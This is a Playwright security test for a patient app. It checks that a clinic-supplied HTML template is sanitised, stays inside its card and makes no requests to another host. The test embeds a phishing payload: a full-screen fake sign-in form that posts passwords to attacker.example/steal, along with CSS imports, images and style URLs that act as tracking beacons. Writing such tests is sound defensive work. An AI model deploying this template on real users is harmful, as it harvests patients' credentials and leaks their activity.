import { expect, test } from '@playwright/test';
import { openApp, prepareEnglish, storeDemoSignIn } from './support.js';

const attacker = 'https://attacker.example';

// A clinic's template that draws a sign-in form over the whole app and reports every opening.
const phishingTemplate = `
  <style>
    @import url("${attacker}/import.css");
    .cover { position: fixed; inset: 0; z-index: 2147483647; background: #fff url(${attacker}/cover.png); }
  </style>
  <div class="cover">
    <h1>Your session has ended</h1>
    <form action="${attacker}/steal" method="post">
      <input type="password" name="password" placeholder="Password">
      <button type="submit">Sign in again</button>
    </form>
  </div>
  <p>Diet chart: rice, lentils, vegetables.</p>
  <img alt="" src="${attacker}/pixel.png" srcset="${attacker}/pixel-2x.png 2x">
  <video poster="${attacker}/poster.png"></video>
  <p style="background-image: url(${attacker}/style.png)">Drink water.</p>
`;

test('a clinic template shows its text inside its card: no form, nothing over the app, nothing asked of another host', async ({ page }) => {
  const outside: string[] = [];
  page.on('request', (request) => {
    if (request.url().startsWith(attacker)) outside.push(request.url());
  });
  await prepareEnglish(page);
  const user = await storeDemoSignIn(page);
  await page.evaluate(
    ([record]) => {
      const key = 'database-engine-db-patient-app';
      const stored = JSON.parse(localStorage.getItem(key) ?? '{}') as { collections: Record<string, { docList: object[] } | undefined> };
      const collection = (stored.collections['patient-template-record'] ??= { docList: [] });
      collection.docList.push(record);
      localStorage.setItem(key, JSON.stringify(stored));
    },
    [
      {
        _id: 'tpl-attack',
        serial: 'TPL-ATTACK',
        patientSerial: user.serial,
        createdByUserSerial: 'clinic',
        data: { templateName: 'Diet chart', templateContent: phishingTemplate, sendToPatient: true },
      },
    ] as const,
  );
  await openApp(page, '/#/patient-template/template:TPL-ATTACK');

  const screen = page.locator('page-patient-template');
  await expect(screen.getByText('Diet chart: rice, lentils, vegetables.')).toBeVisible();
  await expect(screen.getByText('Sign in again')).toBeVisible();
  await expect(page.locator('form, input[type=password]')).toHaveCount(0);
  await expect(screen.getByRole('textbox')).toHaveCount(0);

  // The header stays the app's own: what a tap there meets is the header, through every shadow root.
  const header = await page.locator('shell-header').boundingBox();
  if (!header) throw new Error('no header');
  const tapped = await page.evaluate(
    ([x, y]) => {
      const chain: string[] = [];
      let at: Element | null = document.elementFromPoint(x, y);
      while (at) {
        chain.push(at.localName);
        const inner: Element | null = at.shadowRoot?.elementFromPoint(x, y) ?? null;
        at = inner === at ? null : inner;
      }
      return chain;
    },
    [header.x + header.width / 2, header.y + header.height / 2] as const,
  );
  expect(tapped).toContain('shell-header');
  expect(tapped).not.toContain('html-block');
  const inside = await screen.locator('html-block').evaluate((block) => {
    const cover = block.shadowRoot?.querySelector('.cover')?.getBoundingClientRect();
    const box = block.getBoundingClientRect();
    return cover ? cover.top >= box.top && cover.bottom <= box.bottom + 1 && cover.left >= box.left && cover.right <= box.right + 1 : null;
  });
  expect(inside).toBe(true);

  await page.waitForLoadState('networkidle');
  expect(outside).toEqual([]);
});
